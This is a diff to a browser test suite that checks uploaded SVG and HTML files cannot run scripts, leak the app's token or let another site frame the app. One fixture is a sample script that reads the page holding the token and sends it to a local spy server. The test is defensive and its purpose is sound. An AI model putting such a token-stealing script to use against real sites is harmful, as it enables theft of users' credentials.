@@ -36,6 +36,9 @@ test.beforeEach(async ({ runtime }) => {
 
 test('an SVG and an HTML page with scripts, uploaded over Wi-Fi, run nothing when opened and no token leaves', async ({ page, runtime, context }) => {
   const spy = await listeningSpy();
+  // Requests to the spy as the browser issues them: a script that runs anywhere asks for its image at once.
+  const toSpy: string[] = [];
+  context.on('request', (request) => void (request.url().startsWith(spy.url) && toSpy.push(request.url())));
   // What a script would do with the app's origin: read the page that holds the token and send it away.
   const script = `document.documentElement.setAttribute('data-ran', 'yes');
     fetch('/').then((r) => r.text()).then((t) => fetch('${spy.url}/token?' + encodeURIComponent(t))).catch(() => {});
@@ -81,7 +84,7 @@ test('an SVG and an HTML page with scripts, uploaded over Wi-Fi, run nothing whe
     await tab.close();
   }
   expect(await page.locator('html').getAttribute('data-ran')).toBeNull();
-  await page.waitForTimeout(500);
+  expect(toSpy).toEqual([]);
   expect(spy.hits).toEqual([]);
   expect(problems).toEqual([]);
   spy.server.close();
@@ -115,10 +118,15 @@ test('the app works under its policy with no violation, and no other site can fr
 
   const framer = await listeningSpy(`<iframe src="${runtime.url}"></iframe>`);
   const other = await context.newPage();
+  const refused = other.waitForEvent('console', (message) => /frame-ancestors|X-Frame-Options/.test(message.text()));
+  void refused.catch(() => undefined);
   await other.goto(framer.url);
   await expect.poll(async () => other.frames().length).toBe(2);
   const framed = other.frames()[1];
-  await other.waitForTimeout(500);
+  // The browser refuses the frame, or the app loads in it and the check below fails.
+  const loaded = framed.locator('meta[name="tavoro-token"]').waitFor({ state: 'attached' });
+  void loaded.catch(() => undefined);
+  await Promise.race([refused, loaded]);
   expect(await framed.locator('meta[name="tavoro-token"]').count()).toBe(0);
   // The same browser visited another server on 127.0.0.1: no cookie of the app came along.
   expect(framer.hits.length).toBeGreaterThan(0);
